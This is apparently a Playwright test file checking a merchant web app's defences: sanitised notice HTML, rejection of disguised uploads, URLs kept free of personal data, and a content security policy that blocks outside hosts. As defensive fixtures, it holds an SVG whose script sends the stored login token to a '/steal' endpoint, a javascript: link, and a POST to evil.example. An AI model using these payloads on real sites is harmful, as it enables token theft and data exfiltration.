import { expect, test, type APIRequestContext, type Page } from '@playwright/test';
import { PATHS } from '../src/app/paths.ts';
import { STORE_NAMESPACE } from '../src/common/storage/keys.ts';
import { failOnPolicyViolations } from './policyGuard';
import { ACCOUNTS, atScreen, onOperatorHome, requestsTo, resetSandbox, signIn, toast } from './support';

const screen = (page: Page, path: string) => page.locator(`section.screen[data-path="${path}"]`);
const NOTICE_DETAIL = PATHS.noticeDetail;
const EDITOR = PATHS.commodityEditor;
const COMPANY_FORM = PATHS.merchantSettled;
const OPERATOR_HOME = PATHS.operatorHome;

const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==', 'base64');
const JPEG = Buffer.concat([Buffer.from('ffd8ffe000104a46494600010100000100010000ffd9', 'hex')]);
const SVG_WITH_SCRIPT = Buffer.from(
  `<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("/steal?t=" + localStorage.getItem("${STORE_NAMESPACE}token"))</script></svg>`,
);

const NOT_A_PICTURE = '仅支持jpg、jpeg、png格式的图片';
const EMPTY_PICTURE = '图片文件为空，请重新选择';

/** What a merchant may pick from the phone's files, and what the app must make of it. */
const CHOICES = [
  { name: 'empty.png', mimeType: 'image/png', buffer: Buffer.alloc(0), refusal: EMPTY_PICTURE },
  { name: 'script.png', mimeType: 'image/png', buffer: SVG_WITH_SCRIPT, refusal: NOT_A_PICTURE },
  { name: 'notes.png', mimeType: 'image/png', buffer: Buffer.from('就是一段文字'), refusal: NOT_A_PICTURE },
  { name: 'logo.svg', mimeType: 'image/svg+xml', buffer: SVG_WITH_SCRIPT, refusal: NOT_A_PICTURE },
] as const;

interface UploadRecord {
  path: string;
  fileName: string;
  url?: string;
  refused?: string;
}

const uploads = async (request: APIRequestContext) => (await (await request.get('/__sandbox/uploads')).json()) as UploadRecord[];

/** Picks each refused kind in turn: a toast says why, no tile appears and nothing reaches the file server. */
async function pickRefused(page: Page, input: ReturnType<Page['locator']>, tiles: ReturnType<Page['locator']>) {
  for (const choice of CHOICES) {
    await input.setInputFiles({ name: choice.name, mimeType: choice.mimeType, buffer: choice.buffer });
    await expect(toast(page, choice.refusal)).toBeVisible();
    await expect(tiles).toHaveCount(0);
    // The next toast may say the same: this one goes first.
    await expect(page.locator('.van-toast').filter({ visible: true })).toHaveCount(0);
  }
  expect(await uploads(page.request)).toEqual([]);
}

test.beforeEach(async ({ request }) => {
  await resetSandbox(request);
});

test.describe('on the main paths', () => {
  failOnPolicyViolations(test);

  test("a notice's https: link opens a page of its own while the app stays with its alerts running; its other links are text, its pictures the file server's", async ({
    page,
    context,
    request,
  }) => {
    await context.route('https://example.com/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<title>帮助中心</title><p>外部页面</p>' }),
    );
    await request.post('/__sandbox/notices', {
      data: {
        orgCode: 'V100101',
        noticeTitle: '链接与图片',
        noticeContent: [
          '<p><a href="https://example.com/help">帮助中心</a></p>',
          `<p><a href="#/${PATHS.printer}">打印机设置</a> <a href="/${PATHS.me}">我的</a> <a href="javascript:alert(1)">点我</a></p>`,
          '<p><a href="tel:4008001234">客服电话</a> <a href="mailto:help@example.com">客服邮箱</a></p>',
          '<p><img src="/PictureServer/static/notice/banner-1.svg" alt="配图"><img src="https://tracker.example/p.gif" alt="像素">',
          '<img src="data:image/png;base64,iVBORw0KGgo=" alt="内嵌"></p>',
        ].join(''),
      },
    });
    await page.goto('/');
    await signIn(page, ACCOUNTS.oneStore);
    await expect(screen(page, PATHS.home)).toBeVisible();
    await expect.poll(async () => (await requestsTo(request, 'orderPrint')).length, { timeout: 15_000 }).toBeGreaterThan(0);

    await page.evaluate((hash) => (location.hash = hash), `#/${PATHS.notices}`);
    await page.locator('.notice-card').filter({ hasText: '链接与图片' }).click();
    const detail = screen(page, NOTICE_DETAIL);
    const content = detail.locator('.rich-text');
    await expect(content).toContainText('打印机设置');
    expect(await content.locator('a').evaluateAll((links) => links.map((a) => a.getAttribute('href')))).toEqual([
      'https://example.com/help',
      'tel:4008001234',
      'mailto:help@example.com',
    ]);
    for (const text of ['打印机设置', '我的', '点我']) await expect(content.getByText(text)).toBeVisible();
    const pictures = await content.locator('img').evaluateAll((imgs) => imgs.map((i) => (i as HTMLImageElement).src));
    expect(pictures).toEqual([new URL('/PictureServer/static/notice/banner-1.svg', page.url()).href]);

    // Text that was a link into the app takes the tap as text does.
    await content.getByText('打印机设置').click();
    await expect(page).toHaveURL(atScreen(PATHS.noticeDetail, '\\?notice=\\w+$'));

    const polled = (await requestsTo(request, 'orderPrint')).length;
    const opened = context.waitForEvent('page');
    await content.getByText('帮助中心').click();
    const outside = await opened;
    await outside.waitForLoadState();
    expect(outside.url()).toBe('https://example.com/help');
    expect(await outside.evaluate(() => [window.opener === null, document.referrer])).toEqual([true, '']);
    await expect(page).toHaveURL(atScreen(PATHS.noticeDetail, '\\?notice=\\w+$'));
    await expect(detail.locator('.notice-detail__title')).toHaveText('链接与图片');
    await expect.poll(async () => (await requestsTo(request, 'orderPrint')).length, { timeout: 15_000 }).toBeGreaterThan(polled);
  });

  test('the goods editor refuses an empty file, an SVG and text dressed as pictures before sending, and takes a JPEG and a PNG', async ({
    page,
    request,
  }) => {
    await page.goto('/');
    await signIn(page, ACCOUNTS.oneStore);
    await page.locator('.home__shortcut').filter({ hasText: '店铺商品库' }).click();
    await screen(page, PATHS.shopGoods).getByText('新增商品').click();
    const form = screen(page, EDITOR);
    const input = form.locator('.editor__pictures input[type="file"]');
    await expect(input).toHaveAttribute('accept', 'image/png,image/jpeg');
    const tiles = form.locator('.editor__pictures .van-uploader__preview');
    await pickRefused(page, input, tiles);

    await input.setInputFiles({ name: 'photo.jpg', mimeType: 'image/jpeg', buffer: JPEG });
    await input.setInputFiles({ name: 'scan.png', mimeType: 'image/png', buffer: PNG });
    await expect(tiles).toHaveCount(2);
    await expect(form.locator('.editor__pictures .van-uploader__mask')).toHaveCount(0);
    const stored = await uploads(request);
    expect(stored.map((u) => [u.fileName, u.refused ?? 'kept'])).toEqual([
      ['photo.jpg', 'kept'],
      ['scan.png', 'kept'],
    ]);
    for (const [record, type] of [
      [stored[0]!, 'image/jpeg'],
      [stored[1]!, 'image/png'],
    ] as const) {
      const served = await request.get(record.url!);
      expect(served.headers()['content-type']).toBe(type);
      expect(served.headers()['x-content-type-options']).toBe('nosniff');
    }
  });

  test('the company form refuses the same files for its licence and takes a PNG', async ({ page, request }) => {
    await onOperatorHome(page);
    await screen(page, OPERATOR_HOME).locator('[data-entry="创建企业"]').click();
    const licence = screen(page, COMPANY_FORM).locator('[data-field="licence"]');
    const input = licence.locator('input[type="file"]');
    const tiles = licence.locator('.van-uploader__preview');
    // Toasts time out on the page's clock, which stands still unless moved.
    await page.clock.resume();
    await pickRefused(page, input, tiles);

    await input.setInputFiles({ name: 'licence.png', mimeType: 'image/png', buffer: PNG });
    await expect(tiles).toHaveCount(1);
    await expect(licence.locator('.van-uploader__mask')).toHaveCount(0);
    expect((await uploads(request)).map((u) => [u.path, u.fileName, u.refused ?? 'kept'])).toEqual([
      ['/EcService/ec/media/upload', 'licence.png', 'kept'],
    ]);
  });

  test('the company and store addresses name records by id only, and a reload opens them or says where to open them again', async ({
    page,
    context,
  }) => {
    await onOperatorHome(page);
    await page.clock.resume();
    const home = screen(page, OPERATOR_HOME);
    const personal = /1[3-9]\d{9}|@|\d{3,4}-\d{7,8}|91\d{4}[A-Z0-9]{10,}|%40/;

    // A company's information: in memory and in the tab, by an id.
    await home.locator('[data-entry="企业管理"]').click();
    const companies = screen(page, PATHS.businessManagement);
    await companies.locator('.company-row').first().click();
    const company = screen(page, PATHS.corporateInformation);
    await expect(company.locator('[data-section="basic"]')).toContainText('联系人电话：');
    const phone = ((await company.locator('[data-section="basic"]').innerText()).match(/联系人电话：(\S+)/) ?? [])[1];
    expect(decodeURIComponent(page.url())).not.toMatch(personal);
    expect(page.url()).toMatch(/corporateInformation\?company=\w+$/);
    await page.reload();
    await expect(screen(page, PATHS.corporateInformation).locator('[data-section="basic"]')).toContainText(`联系人电话：${phone}`);
    // The same address in another tab has nothing to show and says where to go.
    const other = await context.newPage();
    await other.goto(page.url());
    await expect(other.getByText('企业信息已失效，请回到企业管理重新打开')).toBeVisible();
    await other.close();

    // A store's information: by its org code, loaded again on a reload.
    await page.evaluate((hash) => (location.hash = hash), `#/${PATHS.storeManagement}`);
    await screen(page, PATHS.storeManagement).locator('[data-action="open"]').first().click();
    const info = screen(page, PATHS.storeInformation);
    await expect(info).toContainText('店铺联系人：');
    expect(decodeURIComponent(page.url())).not.toMatch(personal);
    await page.reload();
    await expect(screen(page, PATHS.storeInformation)).toContainText('店铺联系人：');

    // A store application under review: by an id, kept for the tab.
    await page.evaluate((hash) => (location.hash = hash), `#/${PATHS.storeReview}`);
    await screen(page, PATHS.storeReview).locator('.review-row').first().click();
    const review = screen(page, PATHS.storeDetails);
    await expect(review).toContainText('审核状态：');
    expect(page.url()).toMatch(/storeDetails\?storeInfo=\w+$/);
    await page.reload();
    await expect(screen(page, PATHS.storeDetails)).toContainText('审核状态：');
  });
});

test("the page's policy keeps pictures and calls of other hosts out, and names them when it does", async ({ page }) => {
  const response = await page.goto('/');
  expect(response?.headers()['content-security-policy']).toContain("frame-ancestors 'self'");
  expect(await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')).toContain("object-src 'none'");
  const refused = await page.evaluate(async () => {
    const seen: string[] = [];
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.effectiveDirective} ${e.blockedURI}`));
    const img = document.createElement('img');
    img.src = 'https://tracker.example/p.gif';
    document.body.append(img);
    await fetch('https://evil.example/collect', { method: 'POST', body: 'x' }).catch(() => null);
    await new Promise((r) => setTimeout(r, 300));
    return seen.sort();
  });
  expect(refused).toEqual(['connect-src https://evil.example/collect', 'img-src https://tracker.example/p.gif']);
});
